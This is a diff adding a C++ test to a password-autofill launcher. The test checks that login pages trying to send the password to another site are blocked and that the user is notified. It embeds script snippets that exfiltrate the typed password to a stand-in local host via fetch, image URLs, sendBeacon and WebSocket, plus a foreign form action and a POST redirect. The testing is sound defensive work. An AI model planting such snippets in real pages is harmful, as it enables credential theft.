@@ -3,6 +3,7 @@
 #include "credentials/KeyringModule.h"
 #include "program/Settings.h"
 #include "store/StoreChoices.h"
+#include "support/Eventually.h"
 #include "support/NoKeyring.h"
 #include "support/TempProgramFolder.h"
 #include "support/TestBrowsers.h"
@@ -48,6 +49,8 @@ private:
         bool SubmitLoginForm(const QStringList& names) override { return S->SubmitLoginForm(names); }
         bool GuardRequests(const QStringList& origins) override { return S->GuardRequests(origins); }
         void EndGuard() override { S->EndGuard(); }
+        QString BlockedSite() const override { return S->BlockedSite(); }
+        int DocumentsLoaded() const override { return S->DocumentsLoaded(); }
         std::optional<QStringList> FormTargets(const QStringList& names) override {
             return S->FormTargets(names);
         }
@@ -176,6 +179,82 @@ TEST_P(SiteLauncherBrowserTest, FillsAsSoonAsTheFieldsAreThereWithoutWaitingForT
         EXPECT_EQ(Browsers->Kept.back()->ValueByName(QStringLiteral("login")), QStringLiteral("a8-id"));
         EXPECT_EQ(Browsers->Kept.back()->ValueByName(QStringLiteral("passwd")), QStringLiteral("a8-pw"));
     }
+}
+
+// A login page that would send the login elsewhere: by its form's markup it gets no value at all;
+// by its scripts, or by a redirect of the user's POST, it gets nothing through the browser while
+// the user logs in, and the user is told which site was stopped. A login answered on the page's
+// own site ends the guard.
+TEST_P(SiteLauncherBrowserTest, APageThatSendsTheLoginElsewhereGetsNothingThrough) {
+    StoreRows::Add(*Store, StoreRows::Login{QStringLiteral("a8net"), QStringLiteral("A8ネット"), 1,
+                                            QStringLiteral("a8-id"), QStringLiteral("a8-pw")});
+    FakeSite other;
+    ASSERT_TRUE(other.IsListening());
+    const QString away = other.Url(QStringLiteral("/take"));
+    const QString otherOrigin = QStringLiteral("http://127.0.0.1:%1").arg(other.Port());
+    QStringList notices;
+    Launcher->SetBlockedNotice([&notices](const QString& text) { notices << text; });
+    const auto form = [](const QString& action, const QString& extra = QString()) {
+        return QStringLiteral("<!doctype html><html><body><form method=\"post\" action=\"%1\">"
+                              "<input name=\"login\"><input name=\"passwd\" type=\"password\">%2</form>")
+                   .arg(action, extra) +
+               QStringLiteral("</body></html>");
+    };
+    const auto onFill = [&](const QString& code) {
+        return form(QStringLiteral("/sent")) +
+               QStringLiteral("<script>document.getElementsByName('passwd')[0].addEventListener('change',"
+                              " event => { const value = event.target.value; %1 });</script>")
+                   .arg(code);
+    };
+    for (const auto& [what, page] :
+         {std::pair{"a form whose action is another site", form(away)},
+          std::pair{"a button's formaction",
+                    form(QStringLiteral("/sent"),
+                         QStringLiteral("<button formaction=\"%1\">送信</button>").arg(away))}}) {
+        SCOPED_TRACE(what);
+        Site.AddPage(QStringLiteral("/login/a8net"), page);
+        const SiteLauncher::Result result = Launcher->Launch(QStringLiteral("a8net"));
+        EXPECT_EQ(result.Kind, Outcome::Stopped);
+        EXPECT_EQ(result.Problem.What, PageProblem::Kind::ForeignForm);
+        EXPECT_TRUE(result.Problem.Message.contains(otherOrigin)) << result.Problem.Message.toStdString();
+        EXPECT_EQ(Browsers->Kept.back()->ValueByName(QStringLiteral("passwd")), QString());
+    }
+
+    Site.AddRedirect(QStringLiteral("/moved"), away, 307);
+    for (const auto& [what, page] :
+         {std::pair{
+              "fetch()",
+              onFill(
+                  QStringLiteral("fetch('%1', {method: 'POST', body: value, mode: 'no-cors'});").arg(away))},
+          std::pair{"an image address", onFill(QStringLiteral("new Image().src = '%1?' + value;").arg(away))},
+          std::pair{"sendBeacon", onFill(QStringLiteral("navigator.sendBeacon('%1', value);").arg(away))},
+          std::pair{
+              "a WebSocket",
+              onFill(QStringLiteral("new WebSocket('%1?' + value);").arg(QString(away).replace(0, 4, "ws")))},
+          std::pair{"a 307 of the user's POST", form(QStringLiteral("/moved"))}}) {
+        SCOPED_TRACE(what);
+        notices.clear();
+        Site.AddPage(QStringLiteral("/login/a8net"), page);
+        ASSERT_EQ(Launcher->Launch(QStringLiteral("a8net")).Kind, Outcome::Filled);
+        // The user sends the form.
+        Browsers->Kept.back()->SubmitLoginForm({QStringLiteral("login"), QStringLiteral("passwd")});
+        EXPECT_TRUE(Eventually([&] { return !notices.isEmpty(); }, LoadLimitMs));
+        ASSERT_EQ(notices.size(), 1);
+        EXPECT_EQ(notices.at(0),
+                  QStringLiteral("ログインの間に、設定されていないサイト（%1）への通信を止めました。")
+                      .arg(otherOrigin));
+    }
+    EXPECT_EQ(other.TotalRequests(), 0);
+
+    // A login answered on the page's own site: the guard ends with it. A launcher of its own, so
+    // that the windows above, still guarded, count for nothing here.
+    Launcher = std::make_unique<SiteLauncher>(*Store, TestSettings, *Browsers, Secrets);
+    Site.AddFormTarget(QStringLiteral("/sent"), QStringLiteral("<p>ようこそ</p>"));
+    Site.AddPage(QStringLiteral("/login/a8net"), form(QStringLiteral("/sent")));
+    ASSERT_EQ(Launcher->Launch(QStringLiteral("a8net")).Kind, Outcome::Filled);
+    EXPECT_EQ(Launcher->Guarding(), 1);
+    ASSERT_TRUE(Browsers->Kept.back()->SubmitLoginForm({QStringLiteral("login"), QStringLiteral("passwd")}));
+    EXPECT_TRUE(Eventually([&] { return Launcher->Guarding() == 0; }, LoadLimitMs));
 }
 
 TEST_P(SiteLauncherBrowserTest, NothingReachesAnotherSiteOrAFrameOfOne) {
